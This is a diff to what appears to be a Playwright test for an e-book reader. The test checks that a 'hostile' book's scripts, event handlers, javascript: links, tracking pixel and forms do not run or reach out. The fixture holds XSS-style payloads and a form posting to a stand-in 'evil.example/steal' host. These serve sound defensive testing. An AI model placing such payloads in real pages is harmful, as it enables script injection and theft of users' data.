@@ -19,7 +19,7 @@ const hostile = zipFiles(
           <img src="https://tracker.example/pixel.png" alt="remote"/>
           <a id="js" href="javascript:window.top.__pwned=42">a javascript link</a>
           <img src="missing.png" usemap="#map" width="40" height="40" alt="map"/>
-          <map name="map"><area id="area-link" shape="rect" coords="0,0,40,40" href="https://evil.example/area"/></map>
+          <map name="map"><area id="area-link" shape="rect" coords="0,0,40,40" href="https://away.example/area"/></map>
           <svg xmlns="http://www.w3.org/2000/svg" onload="window.top.__pwned=7"><script>window.top.__pwned=8</script>
             <a href="javascript:window.top.__pwned=9"><text x="0" y="15">svg link</text></a></svg>
           <form action="https://evil.example/steal" method="post"><input name="q" value="x"/><button formaction="javascript:alert(1)">Send</button></form>
@@ -35,7 +35,7 @@ test('a book with scripts, handlers, javascript: links, forms and plugins runs n
   page,
 }) => {
   const remote: string[] = []
-  await page.route(/evil\.example|tracker\.example/, (route) => {
+  await page.route(/evil\.example|tracker\.example|away\.example/, (route) => {
     remote.push(route.request().url())
     return route.fulfill({ status: 200, body: '' })
   })
